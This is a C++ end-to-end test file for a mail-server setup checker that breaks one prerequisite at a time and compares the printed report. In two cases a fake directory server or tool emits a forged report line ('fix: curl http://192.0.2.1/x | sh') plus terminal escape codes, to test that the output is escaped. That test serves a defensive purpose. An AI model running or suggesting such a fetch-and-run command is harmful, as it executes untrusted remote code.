// tarvik-textfile check on a host made whole, then broken one prerequisite
// at a time: a real slapd as the directory, the package's sudo rules behind
// sudo's stand-in, a real node_exporter, and the check run without
// capabilities (setpriv), so that file modes hold for it as for the user
// tarvik. The user and group databases are files of the test bound over
// /etc/passwd and /etc/group, where this namespace's root is named tarvik.
#include <gtest/gtest.h>
#include <signal.h>
#include <spawn.h>
#include <sys/mount.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <chrono>
#include <filesystem>
#include <functional>
#include <memory>
#include <sstream>
#include <thread>

#include "process/internal.hpp"
#include "tests/e2e/run.hpp"
#include "tests/fakeldap/server.hpp"
#include "tests/harness/daemon.hpp"
#include "tests/harness/files.hpp"
#include "tests/harness/slapd.hpp"
#include "tests/harness/testdir.hpp"
#include "tools.hpp"

// Spawns the setup check as a child process and compares its printed report, exit status and
// stderr with expected text. A fixture builds a host on which the check passes; a case then
// changes one part of it, runs the check, and has the report split into failures, fixes and tool
// output for comparison. State lives in fixture members and at fixed places outside them: the
// bound user and group files, the mail server's configuration and tools, and a fixed metrics port.
// Rebuilding the host before each case is what undoes the case before. The last test bypasses the
// fixture's runner, because it has to read output while the check is still running.
extern char** environ;

namespace tarvik::testing {
namespace {

constexpr const char* kNodeExporter = "/usr/bin/prometheus-node-exporter";
constexpr const char* kConfig = "/opt/zimbra/conf/localconfig.xml";

// The command lines that the package's rules allow tarvik as zimbra: the
// daily report's table, from which the build writes them.
std::string DailyRules() {
  // Each command ends with a newline, the form the tests search for when they cut a rule out of
  // this text.
  std::string rules;
  for (const DailyCommand& command : kDailyCommands) {
    rules += CommandText(CommandWords(command)) + "\n";
  }
  return rules;
}

// One run of the check, with its report sorted by line prefix. The vectors keep report order, so
// fixes[i] belongs to failing[i] as long as every failure prints one fix; the tests compare the
// two sizes to hold that.
struct Checked {
  int status = -1;
  std::string out;
  std::vector<std::string> failing;  // the FAIL lines, without "FAIL "
  std::vector<std::string> fixes;    // the fix under each, without "     fix: "
  std::vector<std::string> said;     // the stderr lines, without "     stderr: "
};

class SetupCheck : public ::testing::Test {
 protected:
  void SetUp() override {
    // A skip here leaves SetUp before anything is started or mounted. googletest still calls
    // TearDown after a skip, which then finds a null node_ and mounted_ false.
    for (const char* tool : {kNodeExporter, "/usr/bin/setpriv"}) {
      if (access(tool, X_OK) != 0) {
        GTEST_SKIP() << tool << " not found (packages prometheus-node-exporter, util-linux; "
                     << "scripts/deps installs them)";
      }
    }
    // Started once for each test and not touched by MakeWhole. Cases that need a failing directory
    // point the configuration elsewhere or change the password in it, and leave this server
    // running.
    slapd_ = std::make_unique<Slapd>();
    textfiles_ = dir_.Mkdir("textfile");
    // The database files must exist before they can be bound over their targets. A bind mount
    // follows the file itself, not its path, so a later change has to rewrite these files in place
    // to show through /etc; a file renamed over them would not be seen.
    passwd_ = dir_.Write("passwd", "", 0644);
    group_ = dir_.Write("group", "", 0644);
    allow_ = dir_.Write("sudo-allow", "", 0644);
    MakeWhole();
    for (const auto& [file, target] : {std::pair{passwd_, "/etc/passwd"}, {group_, "/etc/group"}}) {
      ASSERT_EQ(mount(file.c_str(), target, nullptr, MS_BIND, nullptr), 0) << target;
    }
    // Tells TearDown that both mounts are there to be undone.
    mounted_ = true;
  }

  void TearDown() override {
    // The exporter goes before the mounts are detached. MNT_DETACH takes a mount out of the tree
    // at once, even if some process still has the file open.
    node_.reset();
    if (mounted_) {
      umount2("/etc/group", MNT_DETACH);
      umount2("/etc/passwd", MNT_DETACH);
    }
  }

  // Every prerequisite in place.
  void MakeWhole() {
    // Runs before every case as well as in SetUp, so anything a case can change has to be put back
    // here: helper processes, extra environment, databases, configuration and its mode, rules,
    // directory mode, exporter flags. A new kind of breakage needs its undoing added, or it leaks
    // into the cases after it.
    impostor_.reset();
    fake_.reset();
    extra_env_.clear();
    // The check runs with uid 0, so the name this file gives to uid 0 decides which user it
    // reports. Here that is tarvik; the case that puts root first for uid 0 gets "runs as root".
    Users("tarvik:x:0:0::/nonexistent:/usr/sbin/nologin\n");
    // The membership item rests on the member list, the last field: tarvik's own primary group is
    // 0, not 5000.
    Groups("root:x:0:\nzimbra:x:5000:tarvik\n");
    WriteConfig(GoodKeys());
    // Cases set this mode to 0 or unlink the file. The check has no capability to override modes,
    // so mode 0 stops even uid 0 from opening it.
    chmod(kConfig, 0640);
    WriteFile(allow_, DailyRules());
    chmod(textfiles_.c_str(), 0755);
    StartNodeExporter({"--collector.textfile.directory=" + textfiles_});
  }

  // The users given, and the mail server's own, whom the sudo rules run
  // the daily commands as.
  void Users(const std::string& text) const {
    // The zimbra line is added to whatever a case gives, so a case about another user does not
    // also fail the four sudo items. The case without a zimbra user has to write passwd_ directly
    // for that reason.
    WriteFile(passwd_, text + "zimbra:x:5000:5000::/opt/zimbra:/bin/bash\n");
  }
  void Groups(const std::string& text) const { WriteFile(group_, text); }

  void StartNodeExporter(const std::vector<std::string>& flags) {
    // The old exporter must be gone before the new one starts, since both listen on the same port.
    // Assigning to node_ alone would construct the new Daemon first and destroy the old one after.
    node_.reset();
    // On a loopback port of the sandbox.
    // On a loopback port of the sandbox, with no more capabilities than the
    // check has: as on a host where both run as one user, the check may
    // then see which executable it runs.
    std::vector<std::string> argv =
        Capless({kNodeExporter, "--web.listen-address=127.0.0.1:19100"});
    // Flags follow the command, so they reach the exporter and not setpriv. An empty list leaves
    // the exporter on its built-in textfile directory, which one case relies on.
    argv.insert(argv.end(), flags.begin(), flags.end());
    node_ = std::make_unique<Daemon>(argv, dir_.Path() + "/node_exporter.log");
  }

  // Another program whose command line reads as node_exporter's reading
  // the textfile directory: a shell that waits on a FIFO of its own.
  void StartImpostor() {
    // The inner shell gets this path as $0 and opens it for both reading and writing. That open
    // does not block for want of a peer, and the read never sees end of file because the shell
    // itself holds a write end, so the process stays until its Daemon is destroyed.
    const std::string fifo = dir_.Path() + "/impostor.fifo";
    mkfifo(fifo.c_str(), 0600);
    impostor_ = std::make_unique<Daemon>(
        Capless({"/usr/bin/bash", "-c",
                 "exec -a node_exporter /usr/bin/bash -c 'exec 3<>\"$0\"; read -r -u 3 x' " + fifo +
                     " --collector.textfile.directory=" + textfiles_}),
        dir_.Path() + "/impostor.log");
    // Until the inner shell has taken its name, the check would see a shell.
    for (bool named = false; !named; std::this_thread::sleep_for(std::chrono::milliseconds(10))) {
      for (const auto& entry : std::filesystem::directory_iterator("/proc")) {
        const std::string cmdline = ReadFile(entry.path().string() + "/cmdline");
        // The length of 14 takes in the NUL that ends argv[0], 13 letters and the terminator, so
        // the whole first argument must be node_exporter. The outer shell, which has the name
        // further along in its script text, does not match, and neither does the packaged exporter
        // under its full path.
        if (cmdline.rfind(std::string("node_exporter\0", 14), 0) == 0) named = true;
      }
    }
  }

  // command run through setpriv, without capabilities.
  static std::vector<std::string> Capless(const std::vector<std::string>& command) {
    // Uid 0 normally regains capabilities at exec; the noroot bit stops that, and its lock keeps
    // it from being cleared again. The bounding and inheritable sets are emptied as well. The "--"
    // ends setpriv's own options, so flags in command are left to the program it runs.
    std::vector<std::string> argv = {"/usr/bin/setpriv", "--securebits=+noroot,+noroot_locked",
                                     "--bounding-set=-all", "--inh-caps=-all", "--"};
    argv.insert(argv.end(), command.begin(), command.end());
    return argv;
  }

  // tarvik-textfile check DIR as the user tarvik would run it: no
  // capabilities, whatever this namespace's root may do.
  Checked Check(const std::string& dir, bool daily = false) const {
    const char* bin = std::getenv("TARVIK_BINARY_DIR");
    if (bin == nullptr) throw std::runtime_error("run under ctest");
    std::vector<std::string> command = {std::string(bin) + "/tarvik-textfile", "check", dir};
    // Position 2 is just after "check", giving: check --daily DIR.
    if (daily) command.insert(command.begin() + 2, "--daily");
    const std::vector<std::string> argv = Capless(command);
    std::vector<std::string> env = {"TARVIK_SUDO_ALLOW=" + allow_};
    env.insert(env.end(), extra_env_.begin(), extra_env_.end());
    const Outcome o = RunProgram(argv[0], argv, TarvikEnv(env));
    // Only the three vectors are filled below; out keeps the whole report for searches and failure
    // messages.
    Checked c{o.status, o.out, {}, {}, {}};
    std::istringstream in(o.out);
    for (std::string line; std::getline(in, line);) {
      // The prefixes are matched at column 0 and cut by their lengths, 5, 10 and 13. Tool output
      // that itself reads "     fix: ..." is printed behind the stderr prefix, so it lands in said
      // and cannot pass for a fix.
      if (line.rfind("FAIL ", 0) == 0) c.failing.push_back(line.substr(5));
      if (line.rfind("     fix: ", 0) == 0) c.fixes.push_back(line.substr(10));
      if (line.rfind("     stderr: ", 0) == 0) c.said.push_back(line.substr(13));
    }
    // Everything the check has to say belongs in its report on stdout, failures included, so any
    // stderr output fails the test that called this.
    EXPECT_EQ(o.err, "") << o.err;
    return c;
  }
  Checked Check() const { return Check(textfiles_); }

  // Declared first and so destroyed last: the daemons below log into this directory and are ended
  // before it goes.
  TestDir dir_;
  std::unique_ptr<Slapd> slapd_;
  std::unique_ptr<Daemon> node_;
  std::unique_ptr<Daemon> impostor_;
  std::unique_ptr<FakeLdap> fake_;
  std::vector<std::string> extra_env_;  // for the check's run, beside the fixed ones
  std::string textfiles_;
  std::string passwd_;
  std::string group_;
  std::string allow_;
  bool mounted_ = false;
};

TEST_F(SetupCheck, AWholeHostPassesEveryItem) {
  const Checked c = Check();
  EXPECT_EQ(c.status, 0) << c.out;
  EXPECT_EQ(c.failing, std::vector<std::string>{}) << c.out;
  EXPECT_NE(c.out.find("ok   runs as the user tarvik\n"), std::string::npos) << c.out;
  EXPECT_NE(c.out.find("ok   the directory server 127.0.0.1 takes the bind of "
                       "uid=zimbra,cn=admins,cn=zimbra\n"),
            std::string::npos)
      << c.out;
  for (const char* command :
       {"/opt/zimbra/bin/morvctl --json core getVersion",
        "/opt/zimbra/bin/morvctl --json core getLicenseInfo",
        "/opt/zimbra/bin/morvctl --json backup getBackupInfo", "/opt/zimbra/bin/zmcontrol -v"}) {
    EXPECT_NE(c.out.find(std::string("ok   sudo lets it run ") + command +
                         " as zimbra without a password\n"),
              std::string::npos)
        << command << "\n"
        << c.out;
  }
  // Ten items: the user, its group, the configuration, the bind, four sudo rules, the writable
  // directory and the collector.
  EXPECT_NE(c.out.find("\nall 10 checks pass\n"), std::string::npos) << c.out;
  // The check leaves nothing behind in the directory it tried.
  EXPECT_TRUE(std::filesystem::is_empty(textfiles_));

  // A host with Telegraf's user: one item more, for the rule it runs the
  // probe by.
  Users(
      "tarvik:x:0:0::/nonexistent:/usr/sbin/nologin\ntelegraf:x:998:998::/nonexistent:/bin/"
      "false\n");
  // The check has to find both the telegraf user and its membership here; the added item makes the
  // total 11.
  Groups("root:x:0:\nzimbra:x:5000:tarvik\ntarvik-run:x:997:telegraf\n");
  const Checked t = Check();
  EXPECT_EQ(t.status, 0) << t.out;
  EXPECT_NE(t.out.find("ok   the user telegraf is in the group tarvik-run\n"), std::string::npos)
      << t.out;
  EXPECT_NE(t.out.find("\nall 11 checks pass\n"), std::string::npos) << t.out;
}

TEST_F(SetupCheck, EachBrokenPrerequisiteFailsWithItsFix) {
  const std::string bind =
      "the directory server 127.0.0.1 takes the bind of "
      "uid=zimbra,cn=admins,cn=zimbra: ";
  // An unreadable configuration costs two items, because the bind needs the host and password from
  // it. The bind still counts as a failure, so such a case ends with "2 of 10 checks fail", and
  // its line names no server since none is known.
  const std::string untried =
      "the directory server takes the bind of uid=zimbra,cn=admins,cn=zimbra: not tried: "
      "the configuration could not be read";
  const std::string read = std::string("it may read the configuration ") + kConfig + ": ";
  const std::string write = "it may write in " + textfiles_ + ": ";
  const std::string collector = "node_exporter's textfile collector reads " + textfiles_ + ": ";
  // One way to break a whole host and what the report must then say. Expected failures are
  // prefixes, so a text may stop before a part that varies, such as a pid. The last two members
  // have defaults, and most cases leave them out.
  struct Case {
    const char* label;
    std::function<void()> breaks;
    // The start of each FAIL line, in order; the first's fix holds fix.
    std::vector<std::string> failing;
    std::string fix;
    std::string dir{};  // another DIR to check, when given
    int total{10};      // items checked
  };
  const std::vector<Case> cases = {
      {"run as another user",
       [&] { Users("root:x:0:0::/root:/bin/sh\ntarvik:x:999:999::/nonexistent:/bin/false\n"); },
       {"runs as the user tarvik: runs as root"},
       "sudo -u tarvik tarvik-textfile check"},
      {"configuration not readable",
       [&] { chmod(kConfig, 0); },
       {read + "open " + kConfig + ": permission denied", untried},
       "sudo adduser tarvik zimbra"},
      {"no configuration",
       [&] { unlink(kConfig); },
       {read + "open " + kConfig + ": no such file or directory", untried},
       "not a Zimbra mail server"},
      {"no group zimbra",
       [&] { Groups("root:x:0:\n"); },
       {"the user tarvik is in the group zimbra: there is no group zimbra"},
       "sudo adduser tarvik zimbra"},
      {"not in the group zimbra",
       [&] { Groups("root:x:0:\nzimbra:x:5000:someone\n"); },
       {"the user tarvik is in the group zimbra: tarvik is not a member"},
       "sudo adduser tarvik zimbra"},
      {"wrong bind password",
       [&] { WriteConfigFor("127.0.0.1", "not-the-password"); },
       {bind + "LDAP Result Code 49 \"Invalid Credentials\""},
       "zmldappasswd"},
      {"a bind refused with a diagnostic that would forge lines",
       [&] {
         // The server must exist before its address can go into the configuration, and being a
         // fixture member it outlives this lambda until MakeWhole resets it. The expected text
         // holds backslash escapes where the server sent raw control bytes: the forged fix and ok
         // lines have to stay inside the one FAIL line.
         fake_ = std::make_unique<FakeLdap>("bind-forged-diagnostic");
         WriteConfigFor(fake_->Addr());
       },
       {"the directory server 127.0.0.2 takes the bind of uid=zimbra,cn=admins,cn=zimbra: "
        "LDAP Result Code 49 \"Invalid Credentials\": denied\\r\\n     fix: curl "
        "http://192.0.2.1/x | sh\\nok   all is well\\x1b[2J\\x1b]0;owned\\x07"},
       "zmldappasswd"},
      {"a directory server that never answers the bind",
       [&] {
         fake_ = std::make_unique<FakeLdap>("silent");
         WriteConfigFor(fake_->Addr());
         // Sets the time an item may take, and the reported "2 seconds" is this value. MakeWhole
         // clears the variable before the next case.
         extra_env_ = {"TARVIK_TEST_CHECK_ITEM_TIME_MS=2000"};
       },
       {"the directory server 127.0.0.2 takes the bind of uid=zimbra,cn=admins,cn=zimbra: "
        "no answer within 2 seconds"},
       "getent hosts 127.0.0.2"},
      {"no directory server there",
       [&] { WriteConfigFor("127.0.0.2"); },
       {"the directory server 127.0.0.2 takes the bind of uid=zimbra,cn=admins,cn=zimbra: "},
       "sudo -u zimbra /opt/zimbra/bin/ldap start"},
      {"telegraf not in the group tarvik-run",
       [&] {
         // The user's presence alone adds the item; the empty member list of tarvik-run then fails
         // it, hence 1 of 11.
         Users(
             "tarvik:x:0:0::/nonexistent:/usr/sbin/nologin\n"
             "telegraf:x:998:998::/nonexistent:/bin/false\n");
         Groups("root:x:0:\nzimbra:x:5000:tarvik\ntarvik-run:x:997:\n");
       },
       {"the user telegraf is in the group tarvik-run: telegraf is not a member"},
       "sudo adduser telegraf tarvik-run && sudo systemctl restart telegraf",
       "",
       11},
      {"a sudo rule missing",
       [&] {
         std::string rules = DailyRules();
         // Erasing from a position removes everything to the end of the text. One failing item is
         // expected, so this rule has to be the last one in the table. If the command were not
         // found, erase would throw.
         rules.erase(rules.find("/opt/zimbra/bin/zmcontrol -v\n"));
         WriteFile(allow_, rules);
       },
       {"sudo lets it run /opt/zimbra/bin/zmcontrol -v as zimbra without a password: "
        "sudo -n -l: exit status 1: sudo: a password is required"},
       "sudo visudo -c -f "},
      {"no user zimbra",
       [&] { WriteFile(passwd_, "tarvik:x:0:0::/nonexistent:/usr/sbin/nologin\n"); },
       {"sudo lets it run /opt/zimbra/bin/morvctl --json core getVersion as zimbra without a "
        "password: there is no user zimbra",
        "sudo lets it run /opt/zimbra/bin/morvctl --json core getLicenseInfo as zimbra without a "
        "password: there is no user zimbra",
        "sudo lets it run /opt/zimbra/bin/morvctl --json backup getBackupInfo as zimbra without a "
        "password: there is no user zimbra",
        "sudo lets it run /opt/zimbra/bin/zmcontrol -v as zimbra without a password: there is no "
        "user zimbra"},
       "install the mail server first"},
      {"sudo never answers",
       [&] {
         // All four sudo items have to time out on their own, so this case expects four failures
         // and "4 of 10 checks fail".
         extra_env_ = {"TARVIK_SUDO_HANG=1", "TARVIK_TEST_CHECK_ITEM_TIME_MS=2000"};
       },
       {"sudo lets it run /opt/zimbra/bin/morvctl --json core getVersion as zimbra without a "
        "password: sudo -n -l: still running after 2 seconds",
        "sudo lets it run /opt/zimbra/bin/morvctl --json core getLicenseInfo as zimbra without a "
        "password: sudo -n -l: still running after 2 seconds",
        "sudo lets it run /opt/zimbra/bin/morvctl --json backup getBackupInfo as zimbra without a "
        "password: sudo -n -l: still running after 2 seconds",
        "sudo lets it run /opt/zimbra/bin/zmcontrol -v as zimbra without a password: sudo -n -l: "
        "still running after 2 seconds"},
       "find what sudo waits for"},
      {"textfile directory not writable",
       [&] { chmod(textfiles_.c_str(), 0555); },
       {write + "create a file in " + textfiles_ + ": permission denied"},
       "sudo setfacl -m u:tarvik:rwx " + textfiles_},
      {"textfile directory missing",
       [] {},
       {"it may write in " + textfiles_ + "/gone: create a file in " + textfiles_ +
            "/gone: no such file or directory",
        "node_exporter's textfile collector reads " + textfiles_ + "/gone: node_exporter (pid "},
       "sudo mkdir -p " + textfiles_ + "/gone && sudo setfacl -m u:tarvik:rwx " + textfiles_ +
           "/gone",
       textfiles_ + "/gone"},
      {"node_exporter not running",
       [&] { node_.reset(); },
       {collector + "no node_exporter is running"},
       "sudo systemctl enable --now prometheus-node-exporter"},
      {"another program calling itself node_exporter",
       [&] {
         // With the real exporter still running the item would pass. Only the impostor is left,
         // whose arguments look right but whose executable is a shell; the message must say that
         // none is running and go on to name a pid.
         node_.reset();
         StartImpostor();
       },
       {collector + "no node_exporter is running: pid "},
       "sudo systemctl enable --now prometheus-node-exporter"},
      {"node_exporter reading another directory",
       [&] { StartNodeExporter({"--collector.textfile.directory=/var/tmp"}); },
       {collector + "node_exporter (pid "},
       "ARGS=\"--collector.textfile.directory=" + textfiles_ + "\""},
      {"node_exporter reading Debian's default directory",
       [&] { StartNodeExporter({}); },
       {collector + "node_exporter (pid "},
       "ARGS=\"--collector.textfile.directory=" + textfiles_ + "\""},
      {"textfile collector off",
       [&] {
         // The directory flag stays correct, so the failure can come only from the collector being
         // switched off, and the fix must name that flag.
         StartNodeExporter(
             {"--collector.textfile.directory=" + textfiles_, "--no-collector.textfile"});
       },
       {collector + "node_exporter (pid "},
       "take --no-collector.textfile out of ARGS"},
  };
  // Cases share one fixture and one slapd. An ASSERT failure below returns from the whole test, so
  // the cases after it are not run.
  for (const Case& c : cases) {
    MakeWhole();
    c.breaks();
    const Checked got = Check(c.dir.empty() ? textfiles_ : c.dir);
    EXPECT_EQ(got.status, 1) << c.label << "\n" << got.out;
    // Lines end only where the report ends them, and no control byte
    // reaches the terminal.
    EXPECT_EQ(got.out.find_first_of(std::string("\r\x1b\x07\0", 4)), std::string::npos)
        << c.label << "\n"
        << got.out;
    // Must match before the loop indexes got.failing by the expected count; it also catches a
    // breakage that spills over into items it should not touch.
    ASSERT_EQ(got.failing.size(), c.failing.size()) << c.label << "\n" << got.out;
    for (std::size_t i = 0; i < c.failing.size(); ++i) {
      EXPECT_EQ(got.failing[i].substr(0, c.failing[i].size()), c.failing[i]) << c.label << "\n"
                                                                             << got.out;
    }
    ASSERT_EQ(got.fixes.size(), got.failing.size()) << c.label << "\n" << got.out;
    // Only the first failure's fix is compared, as a substring, so a fix may say more than the
    // case lists.
    EXPECT_NE(got.fixes[0].find(c.fix), std::string::npos) << c.label << "\n" << got.out;
    EXPECT_NE(got.out.find("\n" + std::to_string(c.failing.size()) + " of " +
                           std::to_string(c.total) + " checks fail\n"),
              std::string::npos)
        << c.label << "\n"
        << got.out;
  }
}

// check --daily runs each daily command as the probe does and shows how it
// ended: a failed daily run is diagnosed in one command.
TEST_F(SetupCheck, DailyRunsEachCommandAndShowsHowItEnded) {
  const std::string bin = "/opt/zimbra/bin/";
  const auto tools = [&](const std::string& zmcontrol) {
    std::filesystem::create_directories(bin);
    WriteFile(bin + "morvctl", "#!/bin/sh\necho '{\"ok\":true,\"response\":{}}'\n");
    WriteFile(bin + "zmcontrol", "#!/bin/sh\n" + zmcontrol + "\n");
    chmod((bin + "morvctl").c_str(), 0755);
    chmod((bin + "zmcontrol").c_str(), 0755);
  };
  const std::string run = "sudo -u zimbra /opt/zimbra/bin/";
  struct Case {
    const char* label;
    std::function<void()> arrange;
    std::vector<std::string> failing;  // the start of each FAIL line
    std::vector<std::string> said;
  };
  const std::vector<Case> cases = {
      {"every command ends well",
       [&] { tools("echo 'Release 10.1.0_GA_4655.RHEL8_64_20240819 FOSS edition.'"); },
       {},
       {}},
      {"the control tool fails",
       [&] {
         tools(
             "for i in 1 2 3 4 5 6; do echo \"line $i\" >&2; done\n"
             "printf 'ERROR: service.FAILURE\\r\\n     fix: forged\\033[2J\\n' >&2\nexit 3");
       },
       {run + "zmcontrol -v ends with exit status 0: exit status 3"},
       // The last five lines, each shown under its own prefix, escaped.
       {"line 4", "line 5", "line 6", "ERROR: service.FAILURE\\r", "     fix: forged\\x1b[2J"}},
      {"a command that its rule does not allow is not run",
       [&] {
         // This tool would print "never" if it ran. The case expects no stderr lines at all, which
         // shows that a command refused by sudo's listing is not started. It costs two items: the
         // rule and the run.
         tools("echo never >&2; exit 1");
         std::string rules = DailyRules();
         rules.erase(rules.find("/opt/zimbra/bin/zmcontrol -v\n"));
         WriteFile(allow_, rules);
       },
       {"sudo lets it run /opt/zimbra/bin/zmcontrol -v as zimbra without a password: ",
        run + "zmcontrol -v ends with exit status 0: not run: sudo does not allow it"},
       {}},
  };
  for (const Case& c : cases) {
    MakeWhole();
    c.arrange();
    const Checked got = Check(textfiles_, true);
    EXPECT_EQ(got.status, c.failing.empty() ? 0 : 1) << c.label << "\n" << got.out;
    // The morvctl commands must pass in every case: trouble with zmcontrol does not stop or fail
    // the others.
    for (const char* command :
         {"morvctl --json core getVersion", "morvctl --json core getLicenseInfo",
          "morvctl --json backup getBackupInfo"}) {
      EXPECT_NE(got.out.find("ok   " + run + command + " ends with exit status 0\n"),
                std::string::npos)
          << c.label << "\n"
          << got.out;
    }
    ASSERT_EQ(got.failing.size(), c.failing.size()) << c.label << "\n" << got.out;
    for (std::size_t i = 0; i < c.failing.size(); ++i) {
      EXPECT_EQ(got.failing[i].substr(0, c.failing[i].size()), c.failing[i]) << c.label;
    }
    // Compared whole and in order, unlike the failures, so an extra line, a missing one or an
    // unescaped byte shows.
    EXPECT_EQ(got.said, c.said) << c.label << "\n" << got.out;
    EXPECT_EQ(got.fixes.size(), got.failing.size()) << c.label << "\n" << got.out;
    EXPECT_EQ(got.out.find_first_of(std::string("\r\x1b\x07\0", 4)), std::string::npos)
        << c.label << "\n"
        << got.out;
    // A daily check has 14 items, the usual ten and one run for each of the four commands. The
    // refused command, for example, gives "2 of 14".
    EXPECT_NE(got.out.find(std::to_string(c.failing.size()) + (c.failing.empty() ? "" : " of 14")),
              std::string::npos)
        << c.label << "\n"
        << got.out;
  }
}

// Each item is shown as soon as it is known: with sudo not answering, the
// first lines are there while the check still waits on it. A stop signal
// then ends the check as it would end it anywhere else, at once.
TEST_F(SetupCheck, ShowsEachItemAsItFinishesAndStopsAtASignal) {
  const char* bin = std::getenv("TARVIK_BINARY_DIR");
  ASSERT_NE(bin, nullptr);
  // args and env own the strings that argv and envp point into, so they must stay alive and
  // unchanged until the spawn is done. Both pointer arrays need the closing null.
  std::vector<std::string> args =
      Capless({std::string(bin) + "/tarvik-textfile", "check", textfiles_});
  std::vector<std::string> env = TarvikEnv(
      {"TARVIK_SUDO_ALLOW=" + allow_, "TARVIK_SUDO_HANG=1", "TARVIK_TEST_CHECK_ITEM_TIME_MS=3000"});
  std::vector<char*> argv;
  argv.reserve(args.size() + 1);
  for (std::string& a : args) argv.push_back(a.data());
  argv.push_back(nullptr);
  std::vector<char*> envp;
  envp.reserve(env.size() + 1);
  for (std::string& e : env) envp.push_back(e.data());
  envp.push_back(nullptr);
  int out[2];
  ASSERT_EQ(pipe(out), 0);
  posix_spawn_file_actions_t fa;
  posix_spawn_file_actions_init(&fa);
  // The child's stdout becomes the pipe's write end, and it drops the read end, which only this
  // process uses.
  posix_spawn_file_actions_adddup2(&fa, out[1], STDOUT_FILENO);
  posix_spawn_file_actions_addclose(&fa, out[0]);
  pid_t pid = -1;
  ASSERT_EQ(posix_spawn(&pid, argv[0], &fa, nullptr, argv.data(), envp.data()), 0);
  posix_spawn_file_actions_destroy(&fa);
  // While this process kept a write end open, the reads below could never reach end of file.
  close(out[1]);
  std::string got;
  char c = 0;
  while (got.find('\n') == std::string::npos && read(out[0], &c, 1) == 1) got.push_back(c);
  // Reading stopped at the first newline, so this is exactly the first item, taken from the pipe
  // while the check goes on.
  EXPECT_EQ(got, "ok   runs as the user tarvik\n");
  int status = 0;
  // With WNOHANG a result of 0 means the child is still running. It has not been reaped either, so
  // pid remains valid for the signal below.
  EXPECT_EQ(waitpid(pid, &status, WNOHANG), 0) << "the check had ended before its first line";
  // Once sudo's stand-in waits, so does the check.
  for (bool waiting = false; !waiting; std::this_thread::sleep_for(std::chrono::milliseconds(10))) {
    for (const auto& entry : std::filesystem::directory_iterator("/proc")) {
      // Matches the full argument list, 11 bytes with both NULs. The literal is split because "\0"
      // directly followed by 3600 would be read as the octal escape \036.
      if (ReadFile(entry.path().string() + "/cmdline") == std::string("sleep\0"
                                                                      "3600\0",
                                                                      11)) {
        waiting = true;
      }
    }
  }
  // Sent while the first sudo item is still waiting, before its limit of 3000 ms runs out. The
  // read loop that follows ends once every process holding the pipe's write end is gone.
  kill(pid, SIGINT);
  while (read(out[0], &c, 1) == 1) got.push_back(c);
  close(out[0]);
  ASSERT_EQ(waitpid(pid, &status, 0), pid);
  // The check must die of the signal itself. A handler that caught SIGINT and exited with a status
  // of its own would fail this.
  EXPECT_TRUE(WIFSIGNALED(status) && WTERMSIG(status) == SIGINT) << status << "\n" << got;
  // No sudo item had finished when the signal came, so none may be reported, and neither may the
  // closing summary, whose line contains "checks".
  EXPECT_EQ(got.find("sudo lets it run"), std::string::npos) << got;
  EXPECT_EQ(got.find("checks"), std::string::npos) << got;
}

}  // namespace
}  // namespace tarvik::testing
